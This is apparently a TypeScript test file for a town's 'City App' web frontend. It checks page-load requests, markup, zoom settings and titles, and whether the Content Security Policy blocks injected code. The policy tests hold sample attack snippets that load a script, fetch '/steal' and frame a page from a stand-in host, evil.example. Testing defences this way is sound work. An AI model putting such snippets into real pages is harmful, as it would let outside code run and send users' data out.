/*
 * Checks what the page does as it loads and what the browser lets it load. One test records
 * requests and failed responses, another reads the served markup, and the last group runs
 * forbidden code in the page and waits for the browser to refuse it. Apps that should close
 * without complaint go through the shared variable and its hook; the refusal tests close their
 * own.
 */
import { afterEach, describe, expect, it } from 'vitest';
import { openApp, type OpenApp } from './harness';

let app: OpenApp | null = null;
afterEach(async () => {
  await app?.close();
  app = null;
});

describe('the page', () => {
  it('asks for the home document once, as it loads, and finds every file it names', async () => {
    const requested: string[] = [];
    const missing: string[] = [];
    app = await openApp({
      before: (page) => {
        // Both listeners are attached in the before hook, because requests made during loading
        // would be missed by listeners added once the app is open.
        page.on('request', (request) => requested.push(request.url()));
        page.on('response', (response) => {
          if (response.status() >= 400) missing.push(`${response.status()} ${response.url()}`);
        });
        return Promise.resolve();
      },
    });
    const { page } = app;
    await page.getByRole('button', { name: 'City Hall' }).waitFor({ state: 'visible' });
    expect(requested.filter((url) => url.includes('city_home_custom.php'))).toHaveLength(1);
    // The home document is asked for before the main script has even arrived.
    const order = await page.evaluate(() => {
      const entries = performance.getEntriesByType('resource') as PerformanceResourceTiming[];
      const home = entries.find((e) => e.name.includes('city_home_custom.php'))!;
      const main = entries.find((e) => /\/assets\/index-[^/]+\.js$/.test(e.name))!;
      return { home: home.startTime, mainArrived: main.responseEnd };
    });
    expect(order.home).toBeLessThan(order.mainArrived);
    expect(missing).toEqual([]);
    expect(requested.some((url) => url.endsWith('/favicon.svg'))).toBe(true);
  });

  it('lets residents zoom and names itself', async () => {
    app = await openApp();
    const { page } = app;
    const viewport = await page.locator('meta[name="viewport"]').getAttribute('content');
    expect(viewport).not.toMatch(/maximum-scale|user-scalable/);
    // The page as served names the app; once running, each screen names the document with the town.
    const served = await (await page.request.get(app.baseUrl + '/')).text();
    expect(served).toMatch(/<title>[^<]*City App[^<]*<\/title>/);
    await expect.poll(() => page.title()).toBe('Home – Brookfield');
  });

  it.each([
    [
      'a script from another origin',
      `const s = document.createElement('script'); s.src = 'https://evil.example/x.js'; document.head.append(s);`,
    ],
    [
      'an inline script',
      `const s = document.createElement('script'); s.textContent = 'window.ran = 1'; document.head.append(s);`,
    ],
    ['a connection to another origin', `fetch('https://evil.example/steal').catch(() => undefined);`],
    [
      'a frame of another origin',
      `const f = document.createElement('iframe'); f.src = 'https://evil.example/'; document.body.append(f);`,
    ],
  ])('refuses %s, and the browser tests see it', async (_what, code) => {
    // Kept out of the shared variable, since closing this app is expected to reject and the hook
    // would close it again.
    const opened = await openApp();
    const { page } = opened;
    // Not awaited yet: the listener has to be in place before the code below runs, and the promise
    // resolves with the directive that was broken.
    const refused = page.evaluate(
      () =>
        new Promise<string>((resolve) =>
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.effectiveDirective), {
            once: true,
          }),
        ),
    );
    await page.evaluate(code);
    // Browsers may report a blocked script under script-src-elem or script-src, so both are
    // accepted.
    expect(await refused).toMatch(/^(script-src|script-src-elem|connect-src|frame-src)$/);
    // Only the inline script would set this value. In the other cases it is undefined anyway.
    expect(await page.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined();
    await expect(opened.close()).rejects.toThrow(/security policy/);
  });
});
